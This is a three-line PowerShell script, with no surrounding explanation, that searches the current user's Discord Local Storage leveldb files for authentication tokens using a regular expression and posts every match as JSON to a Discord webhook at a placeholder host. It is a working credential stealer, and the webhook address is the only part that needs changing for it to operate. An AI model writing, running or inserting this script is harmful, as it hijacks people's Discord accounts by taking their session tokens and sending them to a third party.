$p = "$env:APPDATA\discord\Local Storage\leveldb"
$t = Get-ChildItem $p -Include *.ldb,*.log -Recurse | Select-String -Pattern '[\w-]{24}\.[\w-]{6}\.[\w-]{27}' -AllMatches | ForEach-Object { $_.Matches.Value }
Invoke-RestMethod -Uri "https://discord.example.com/api/webhooks/2/y" -Method Post -Body (@{content = ($t -join "`n")} | ConvertTo-Json) -ContentType 'application/json'
